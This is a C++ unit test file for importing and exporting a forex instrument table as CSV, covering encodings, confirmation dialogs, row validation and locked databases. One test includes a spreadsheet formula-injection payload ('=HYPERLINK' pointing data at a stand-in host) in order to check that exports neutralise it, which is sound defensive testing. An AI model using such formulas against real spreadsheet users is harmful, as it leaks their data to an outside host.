#include "forex/instrument_csv.h"
#include "settings/connection.h"
#include "support/error_of.h"
#include "support/recording_dialogs.h"
#include "support/temp_folder.h"

#include <gtest/gtest.h>
#include <sqlite3.h>

namespace pelorix {
namespace {

using testing::TempFolder;

constexpr const char* kTable = R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
    spread REAL, type TEXT);
INSERT INTO "Сurrency" VALUES ('EUR/USD', 0.0001, 2, 'прямая'), ('USD/JPY', 0.01, 3, 'обратная'),
    ('EUR/GBP', 0.0001, 2.5, 'кросс-курс');)";

class InstrumentCsvTest : public ::testing::Test {
protected:
    InstrumentCsvTest() {
        folder.createDatabase(kTable);
        connection.setProgramFolder(folder.path());
    }
    TempFolder folder;
    Connection connection{"ADOConnection1", std::chrono::milliseconds(50)};
    testing::RecordingDialogs dialogs;
};

TEST_F(InstrumentCsvTest, ExportThenImportGivesTheSameRowsAndBytes) {
    const std::string first = instrumentsCsv(storedInstruments(connection), ',');
    EXPECT_EQ(first, "\xEF\xBB\xBFИнструмент;Тип;Шаг цены;Спред\r\n"
                     "EUR/USD;прямая;\"0,0001\";2\r\n"
                     "USD/JPY;обратная;\"0,01\";3\r\n"
                     "EUR/GBP;кросс-курс;\"0,0001\";\"2,5\"\r\n");

    TempFolder other;
    other.createDatabase(R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
        spread REAL, type TEXT);)");
    Connection empty{"ADOConnection1"};
    empty.setProgramFolder(other.path());
    dialogs.answers = {true};
    EXPECT_TRUE(importInstruments(empty, dialogs, first, ','));
    EXPECT_EQ(dialogs.boxes.back(),
              "confirm: Будет добавлено инструментов: 3, изменено: 0. Записать?");
    EXPECT_EQ(instrumentsCsv(storedInstruments(empty), ','), first);
}

TEST_F(InstrumentCsvTest, AnExistingInstrumentChangesOnlyWhenTheUserSaysSo) {
    // A broker's sheet: commas, points, Windows-1251 ("прямая" as E F0 FF EC E0 FF).
    const std::string sheet = "\xC8\xED\xF1\xF2\xF0\xF3\xEC\xE5\xED\xF2,\xD2\xE8\xEF,"
                              "\xD8\xE0\xE3 \xF6\xE5\xED\xFB,\xD1\xEF\xF0\xE5\xE4\r\n"
                              "EUR/USD,\xEF\xF0\xFF\xEC\xE0\xFF,0.0001,1.5\r\n"
                              "GBP/USD,\xEF\xF0\xFF\xEC\xE0\xFF,0.0001,2\r\n";
    dialogs.answers = {false, true}; // keep EUR/USD as it is, add GBP/USD
    EXPECT_TRUE(importInstruments(connection, dialogs, sheet, ','));
    EXPECT_EQ(folder.query(R"(SELECT currency, spread FROM "Сurrency" ORDER BY rowid)"),
              "EUR/USD|2.0\nUSD/JPY|3.0\nEUR/GBP|2.5\nGBP/USD|2.0");

    dialogs.answers = {true, true}; // now take the file's spread
    EXPECT_TRUE(importInstruments(connection, dialogs, sheet, ','));
    EXPECT_EQ(dialogs.boxes[2],
              "confirm: Эти инструменты уже есть в справочнике с другими значениями: EUR/USD."
              "\rЗаменить их значениями из файла? (Отмена — оставить как есть)");
    EXPECT_EQ(folder.query(R"(SELECT spread FROM "Сurrency" WHERE currency = 'EUR/USD')"), "1.5");
}

TEST_F(InstrumentCsvTest, DamagedLinesAreReportedAndACancelWritesNothing) {
    const std::string file = std::string("Инструмент;Тип;Шаг цены;Спред\r\n") +
                             "AUD/USD;прямая;0,0001;2\r\n"
                             "NZD/USD;прямая;0,0001\r\n"
                             "CHF/JPY;кросс;0,01;3\r\n"
                             "CAD/JPY;кросс-курс;шаг;3\r\n"
                             "USD/CAD;обратная;0;3\r\n"
                             "USD/CHF;обратная;0,0001;-1\r\n"
                             ";прямая;0,0001;2\r\n"
                             "AUD/USD;прямая;0,0001;3\r\n" +
                             "X;прямая;0,0001;" + std::string(10 << 20, '1') + "\r\n" +
                             "HUGE/STEP;прямая;1e308;2\r\n"
                             "WIDE/SPREAD;прямая;0,0001;1e308\r\n"
                             "   ;прямая;0,0001;2\r\n"
                             "\"TAB\tNAME\";прямая;0,0001;2\r\n"
                             "\"LINE\nBREAK\";прямая;0,0001;2\r\n"
                             " aud/usd ;прямая;0,0001;2\r\n";
    dialogs.answers = {false};
    EXPECT_FALSE(importInstruments(connection, dialogs, file, ','));
    const std::string control =
        "в названии инструмента есть табуляция, перевод строки или другой служебный знак";
    EXPECT_EQ(dialogs.boxes.at(0),
              "confirm: Отклонено строк: 14\r"
              "Строка 3: столбцов 3 вместо 4\r"
              "Строка 4: тип «кросс» не «прямая», не «обратная» и не «кросс-курс»\r"
              "Строка 5: шаг цены не число\r"
              "Строка 6: шаг цены должен быть больше нуля и не больше 1000000\r"
              "Строка 7: спред должен быть не меньше нуля и не больше 1000000\r"
              "Строка 8: нет названия инструмента\r"
              "Строка 9: инструмент уже задан в строке 2\r"
              "Строка 10: слишком длинное значение в столбце «Спред»\r"
              "Строка 11: шаг цены должен быть больше нуля и не больше 1000000\r"
              "Строка 12: спред должен быть не меньше нуля и не больше 1000000\r"
              "Строка 13: нет названия инструмента\r"
              "Строка 14: " +
                  control +
                  "\r"
                  "Строка 15: " +
                  control +
                  "\r"
                  "Строка 17: инструмент уже задан в строке 2\r"
                  "Будет добавлено инструментов: 1, изменено: 0. Записать?");
    EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");

    // Whole files that are no instrument table, or damaged, change nothing either.
    for (const std::string& bad :
         {std::string("Имя;Тип\r\nA;B\r\n"), std::string("Инструмент;Тип;Шаг цены;Спред\r\n\"EUR"),
          std::string("\xFE\xFF\0I", 4)})
        EXPECT_NE(testing::errorOf([&] { importInstruments(connection, dialogs, bad, ','); }),
                  "(no error)");
    EXPECT_EQ(folder.query(R"(SELECT count(*) FROM "Сurrency")"), "3");
}

TEST_F(InstrumentCsvTest, NamesASpreadsheetWouldRunAndStepsOfAllDigitsComeBackAsTheyWere) {
    TempFolder other;
    other.createDatabase(R"(CREATE TABLE "Сurrency" (currency TEXT, Price_step REAL,
        spread REAL, type TEXT);
        INSERT INTO "Сurrency" VALUES ('=HYPERLINK("http://x?c="&L2)', 0.30000000000000004, 2,
            'прямая'), ('+EUR', 0.1234567890123456, 1.5, 'прямая'),
            ('''=X', 0.0001, 0, 'прямая'), ('-1', 0.0001, 0, 'прямая');)");
    Connection source{"ADOConnection1"};
    source.setProgramFolder(other.path());
    const std::string file = instrumentsCsv(storedInstruments(source), ',');
    // Each such name is text to a spreadsheet; numbers stay numbers, with all their digits.
    for (const char* row :
         {"\r\n\"'=HYPERLINK(\"\"http://x?c=\"\"&L2)\";прямая;\"0,30000000000000004\";2\r\n",
          "\r\n'+EUR;прямая;\"0,1234567890123456\";\"1,5\"\r\n", "\r\n''=X;прямая;\"0,0001\";0\r\n",
          "\r\n'-1;прямая;\"0,0001\";0\r\n"})
        EXPECT_NE(file.find(row), std::string::npos) << row << " in\n" << file;

    dialogs.answers = {true};
    EXPECT_TRUE(importInstruments(connection, dialogs, file, ','));
    EXPECT_EQ(folder.query(R"(SELECT currency FROM "Сurrency" WHERE rowid > 3 ORDER BY rowid)"),
              "=HYPERLINK(\"http://x?c=\"&L2)\n+EUR\n'=X\n-1");
    // Read back, nothing differs from what was written.
    dialogs.boxes.clear();
    EXPECT_FALSE(importInstruments(connection, dialogs, file, ','));
    EXPECT_EQ(dialogs.boxes, std::vector<std::string>{"info: В справочнике нечего менять."});
}

TEST_F(InstrumentCsvTest, ALockedDatabaseTakesNoneOfTheRows) {
    sqlite3* other = nullptr;
    sqlite3_open(folder.file("currency.mdb").c_str(), &other);
    sqlite3_exec(other, "BEGIN EXCLUSIVE", nullptr, nullptr, nullptr);
    const std::vector<InstrumentRow> rows = {{"AUD/USD", "прямая", 0.0001, 2},
                                             {"EUR/USD", "прямая", 0.0001, 9}};
    EXPECT_NE(testing::errorOf([&] { writeInstruments(connection, rows, true); }), "(no error)");
    sqlite3_exec(other, "ROLLBACK", nullptr, nullptr, nullptr);
    sqlite3_close(other);
    EXPECT_EQ(folder.query(R"(SELECT count(*), sum(spread) FROM "Сurrency")"), "3|7.5");
}

} // namespace
} // namespace pelorix
